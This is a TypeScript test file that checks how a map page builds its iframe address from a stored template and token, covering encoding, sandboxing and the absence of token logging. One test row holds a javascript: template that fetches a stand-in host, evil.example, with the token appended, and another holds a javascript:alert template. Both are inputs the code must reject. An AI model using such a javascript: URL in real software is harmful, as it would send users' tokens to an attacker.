/*
 * Checks how the map's web address is built and what the map page does with it. The address cases
 * call mapAddress directly with a template and a token. The page cases start a whole app, with
 * stored values given at startup, then open the map page through the stack and read the iframe it
 * produced.
 */
import { describe, expect, it, vi } from 'vitest'
import { startApp } from '../../../test/harness'
import { mapAddress } from './mapAddress'

describe('map address', () => {
  // Characters such as "$&" and "$$" have a special meaning in a String.replace replacement text,
  // so the "$" row proves that the token goes in literally. Its "$" becomes %24, while "'" stays,
  // as encodeURIComponent leaves it alone.
  it.each([
    ['the first placeholder replaced, later ones kept', 'https://map.example/m?t=${token}&again=${token}', 'tk1', 'https://map.example/m?t=tk1&again=${token}'],
    ['the token encoded', 'https://map.example/m?token=${token}', 'a b&c=d/é', 'https://map.example/m?token=a%20b%26c%3Dd%2F%C3%A9'],
    ['a "$" in the token taken as it is', 'https://map.example/m?token=${token}', "$&$'$`$$", `https://map.example/m?token=${encodeURIComponent("$&$'$`$$")}`],
    ['no token stored', 'https://map.example/m?token=${token}', '', 'https://map.example/m?token='],
    ['a template without placeholder', 'http://10.0.0.8:8080/map', 'tk', 'http://10.0.0.8:8080/map'],
    ['a javascript: template', 'javascript:fetch("//evil.example/?"+"${token}")', 'tk', ''],
    ['a bare path', '/demo-pages/map.html?token=${token}', 'tk', ''],
    ['no template', undefined, 'tk', ''],
    ['an empty template', '', 'tk', ''],
  ])('%s', (_n, template, token, address) => {
    expect(mapAddress(template, token)).toBe(address)
  })
})

describe('map page', () => {
  const spyConsole = () => (['log', 'info', 'warn', 'error', 'debug'] as const).map((m) => vi.spyOn(console, m))

  it('shows the stored template with the token in a web view with a red bar, and logs neither', async () => {
    const spies = spyConsole()
    // The spies are set before the app starts, so lines logged during startup are caught too.
    const app = await startApp({
      url: '/pages/404',
      signedIn: 'admin',
      storage: { token: 'tk$&/1', mapServe: 'https://map.example/scenic.html?token=${token}' },
    })
    await app.stack.navigateTo('/pages/map/index')
    await app.settle()
    const frame = app.topEl().querySelector('iframe')!
    // "$" becomes %24, "&" becomes %26 and "/" becomes %2F, which turns tk$&/1 into tk%24%26%2F1.
    expect(frame.getAttribute('src')).toBe('https://map.example/scenic.html?token=tk%24%26%2F1')
    expect(app.topEl().querySelector<HTMLElement>('[data-role="progress"]')?.style.background).toMatch(/#FF3333|rgb\(255, 51, 51\)/i)
    const lines = spies.flatMap((s) => s.mock.calls.map((args) => args.map(String).join(' ')))
    // Looks for the raw token, the start of its encoded form and the template's page name, so a
    // logged address is caught in either form.
    expect(lines.filter((l) => l.includes('tk$&/1') || l.includes('tk%24') || l.includes('scenic.html'))).toEqual([])
  })

  it("frames the demo's own map page (the app's origin) without that origin", async () => {
    const app = await startApp({ url: '/pages/404', signedIn: 'admin' })
    await app.stack.navigateTo('/pages/map/index')
    await app.settle()
    const frame = app.topEl().querySelector('iframe')!
    expect(frame.getAttribute('src')).toMatch(/\/demo-pages\/map\.html\?token=\w+/)
    expect(frame.getAttribute('sandbox')).toContain('allow-scripts')
    // Scripts run, but without allow-same-origin the framed document gets an opaque origin and
    // cannot reach the app's storage or DOM, even though the app's own origin serves it.
    expect(frame.getAttribute('sandbox')).not.toContain('allow-same-origin')
  })

  it.each([
    ['no stored template', {}],
    ['a javascript: template', { mapServe: 'javascript:alert("${token}")' }],
  ])('gives a blank view with %s', async (_n, storage) => {
    // The spread comes last: the empty case keeps mapServe undefined, the other one overrides it.
    const app = await startApp({ url: '/pages/404', signedIn: 'admin', storage: { mapServe: undefined, ...storage } })
    await app.stack.navigateTo('/pages/map/index')
    await app.settle()
    expect(app.topEl().querySelector('iframe')).toBeNull()
  })
})
